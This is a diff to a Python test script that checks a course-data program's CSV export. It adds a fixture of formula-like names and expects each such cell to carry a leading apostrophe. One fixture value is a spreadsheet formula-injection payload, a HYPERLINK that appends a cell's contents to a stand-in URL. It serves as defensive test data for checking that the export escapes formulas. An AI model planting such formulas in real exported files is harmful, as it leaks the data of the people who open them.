@@ -1,7 +1,9 @@
 #!/usr/bin/env python3
-"""The export as another program reads it: Python's csv module reads `courses --export`, and
-its rows must equal the records as this script reads them from the data file on its own
-(Big5 decoded by Python's cp950 codec). The sample, and a list of awkward names.
+"""The export as another program reads it: Python's csv module reads `courses --export` as a
+spreadsheet's "CSV UTF-8" (utf-8-sig: after a byte order mark), and its rows must equal the
+records as this script reads them from the data file on its own (Big5 decoded by Python's
+cp950 codec), with a ' before each text that a spreadsheet would run as a formula. The sample,
+a list of awkward names, and one of names that look like formulas.
 
     export_csv.py PROGRAM SAMPLE
 """
@@ -15,6 +17,14 @@ import tempfile
 
 AWKWARD = ('S\n1\n"甲", 乙學院\n1\n功課, "一"學系\n2\n許功\n 空白 \n2\n'
            '功課, 一\nC"1,\n93\n-1\n許功\n無人\nC2\n94\n2\n不在\n0\n')
+FORMULAS = ('S\n1\n=學院\n0\n1\n@研究所\n3\n-老師\n+老師\n\t=老師\n2\n'
+            '=HYPERLINK("http://x/?d="&A2,"按")\n-C1\n-93\n-2\n-老師\n'
+            '\r+課\n@C2\n94\n2\n\t=老師\n0\n')
+
+
+def shown(text):
+    """A text cell as the export writes it: behind a ' where it would start a formula."""
+    return "'" + text if text[:1] in ('=', '+', '-', '@', '\t', '\r') else text
 
 
 def read_list(data):
@@ -61,14 +71,16 @@ def expected_rows(colleges):
             for name, code, year, semester, teacher in unit_courses:
                 if teacher in first:
                     linked[first[teacher]] += 1
-                courses.append([college, kind, unit, name, code, str(year), str(semester), teacher,
+                courses.append([shown(college), kind, shown(unit), shown(name), shown(code),
+                                str(year), str(semester), shown(teacher),
                                 'yes' if teacher in first else 'no'])
     teachers = [['college', 'unit kind', 'unit', 'teacher', 'courses']]
     index = 0
     for college, units in colleges:
         for kind, unit, unit_teachers, _ in units:
             for teacher in unit_teachers:
-                teachers.append([college, kind, unit, teacher, str(linked[index])])
+                teachers.append([shown(college), kind, shown(unit), shown(teacher),
+                                 str(linked[index])])
                 index += 1
     return courses, teachers
 
@@ -76,13 +88,17 @@ def expected_rows(colleges):
 def exported(program, folder, what):
     out = subprocess.run([program, '--export', what], cwd=folder, stdout=subprocess.PIPE,
                          stdin=subprocess.DEVNULL, check=True).stdout
-    return list(csv.reader(io.StringIO(out.decode('utf-8'), newline='')))
+    if not out.startswith(b'\xef\xbb\xbf'):
+        print('FAIL: --export %s does not begin with a byte order mark' % what)
+        sys.exit(1)
+    return list(csv.reader(io.StringIO(out.decode('utf-8-sig'), newline='')))
 
 
 def main():
     program, sample = os.path.realpath(sys.argv[1]), sys.argv[2]
     with open(sample, 'rb') as f:
-        lists = {'the sample': f.read(), 'awkward names': AWKWARD.encode('cp950')}
+        lists = {'the sample': f.read(), 'awkward names': AWKWARD.encode('cp950'),
+                 'names like formulas': FORMULAS.encode('cp950')}
     for title, data in lists.items():
         with tempfile.TemporaryDirectory() as folder:
             with open(os.path.join(folder, 'vemo2.txt'), 'wb') as f:
